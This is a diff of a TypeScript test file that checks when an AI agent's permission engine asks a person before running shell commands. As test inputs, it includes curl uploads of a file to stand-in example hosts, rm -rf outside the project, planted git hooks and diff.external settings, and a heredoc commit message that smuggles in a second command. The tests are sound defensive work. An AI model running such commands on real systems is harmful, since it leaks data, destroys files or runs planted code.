@@ -1,42 +1,11 @@
 import { execFileSync } from 'node:child_process'
-import { mkdir, symlink, writeFile } from 'node:fs/promises'
+import { mkdir, rm, symlink, writeFile } from 'node:fs/promises'
 import { homedir } from 'node:os'
 import path from 'node:path'
-import { Effect } from 'effect'
 import { expect, test, vi } from 'vitest'
-import type { PermissionRequest } from '#platform/engine/index.ts'
-import type { AgentTavik } from '../../tavik/core/agent-tavik.ts'
 import { approvalKey } from '../context.ts'
-import { startTestHarness } from '../harness.fixture.ts'
-
-/** Asks as a tool does, and tells what came of it: the reasons of the question, the refusal or "allowed". */
-async function startAsking(options: Parameters<typeof startTestHarness>[0] = {}) {
-  const mood = { asks: false, said: '', foreign: [] as string[] }
-  const host = { asksBeforeActions: () => mood.asks, saidByPerson: () => mood.said }
-  const tavik = { taintOf: async () => ({ taintSources: mood.foreign }) } as unknown as AgentTavik
-  const started = await startTestHarness({ ...options, neighbours: { tavik }, host: { ...host, ...options.host } })
-  const { engine, events, harness, sessionID } = started
-  const ask = async (action: string, resources: string[], request: Partial<PermissionRequest> = {}) => {
-    const before = events.length
-    const asserted = Effect.runPromise(
-      harness.engine.permission
-        .assert({ sessionID, action, resources, ...request })
-        .pipe(Effect.match({ onSuccess: () => 'allowed', onFailure: ({ message }) => message })),
-    )
-    const isAsked = vi.waitFor(() => {
-      const asked = events.slice(before).find(({ type }) => type === 'permission.asked')
-      if (asked?.type !== 'permission.asked') throw new Error('Nobody is asked.')
-      return asked.data
-    })
-    const first = await Promise.race([asserted, isAsked])
-    if (typeof first === 'string') return first
-    const decision = request.save && first.always.length > 0 ? 'always' : 'reject'
-    await Effect.runPromise(engine.permission.reply({ sessionID, requestID: first.id, decision }))
-    await asserted
-    return `asked: ${[first.message, ...first.reasons].filter(Boolean).join(' ')}`
-  }
-  return { ...started, ask, mood }
-}
+import { startAsking } from './asking.fixture.ts'
+import { isAllowedByPerson } from './decide.ts'
 
 test('an agent reads what is kept for its session, and writes into its stores', async () => {
   const { ask, harness, sessionID, folder } = await startAsking()
@@ -105,8 +74,17 @@ test('the person is asked as the mood of the chat wants it', async () => {
   expect(await asksIn('write', ['.git/hooks/post-commit'])).toBe('asks asks asks')
   expect(await asksIn('mcp.docs.search', ['search'])).toBe('runs asks runs')
   expect(await asksIn('shell', ['git status --short && git diff | head'])).toBe('runs runs runs')
+  const looksAround = () => asksIn('shell', ['git status --short'])
+  const hook = path.join(folder, '.git/hooks/post-index-change')
+  await writeFile(hook, '')
+  expect(await looksAround()).toBe('runs asks runs')
+  await rm(hook)
   git('config', 'diff.external', './planted')
-  expect(await asksIn('shell', ['git status --short'])).toBe('runs asks runs')
+  expect(await looksAround()).toBe('runs asks runs')
+  git('config', '--unset', 'diff.external')
+  git('update-index', '--add', '--cacheinfo', `160000,${'1'.repeat(40)},inner`)
+  expect(await looksAround()).toBe('runs asks runs')
+  git('rm', '-q', '--cached', 'inner')
   expect(await asksIn('shell', ['rm -rf dist'])).toBe('runs asks asks')
   expect(await asksIn('delegate_agent', ['Tidy up'], { input: { mode: 'worktree_patch' } })).toBe('runs asks asks')
   expect(await asksIn('delegate_agent', ['Tidy up'], { input: { mode: 'in_place' } })).toBe('asks asks asks')
@@ -149,6 +127,39 @@ test('what the person orders runs, and "always" holds until the chat reads forei
   expect(await run('git push')).toMatch(/^asked: Something leaves .* This chat has read text from outside/)
   mood.said = 'Push it'
   expect(await run('git push')).toMatch(/^asked/)
+})
+
+test('with asking on, an ordered commit and push need no question, however long the message is', async () => {
+  const { ask, mood } = await startAsking()
+  Object.assign(mood, { asks: true, said: 'Commit and push it' })
+  const commit = (message: string) => `git add -A && git commit -m "$(cat <<'END'\n${message}\nEND\n)" && git push`
+  expect(await ask('shell', [commit("Mend it\n\nIt's `done` for $1 (again).")])).toBe('allowed')
+  expect(await ask('shell', [commit('Mend it\nEND\ntouch a')])).toMatch(/^asked/)
+})
+
+test('an order frees what was ordered, and not the rest of a line, from the sandbox', async () => {
+  const isFree = async (hostShellSandbox: boolean, line: string) => {
+    const { ask, mood, sessionID } = await startAsking({ config: { hostShellSandbox } })
+    mood.said = 'Run the tests and push it'
+    return [await ask('shell', [line]), isAllowedByPerson(sessionID, line)]
+  }
+  expect(await isFree(true, 'npm test; git push')).toEqual(['allowed', false])
+  expect(await isFree(true, 'ls && git push')).toEqual(['allowed', true])
+  expect(await isFree(false, 'npm test; git push')).toEqual(['allowed', true])
+})
+
+test('a long command is told by what takes whole folders', async () => {
+  const { ask } = await startAsking()
+  const sending = [1, 2, 3, 4].map((number) => `curl -d @a https://${number}.example`)
+  expect(
+    await ask('shell', [[...Array(40).fill('echo x'), ...sending, 'touch /srv/a', 'rm -rf /srv/b'].join('\n')]),
+  ).toBe(
+    `asked: It changes something outside the project: “rm -rf /srv/b”, “touch /srv/a”. Something leaves this computer: ${sending
+      .slice(0, 3)
+      .map((line) => `“${line}”`)
+      .join(', ')} and others.`,
+  )
+  expect(await ask('shell', ['git push -f'])).toBe('asked: It can overwrite what others have pushed.')
 })
 
 test('"always" covers no other folder than the one in which it was said', async () => {
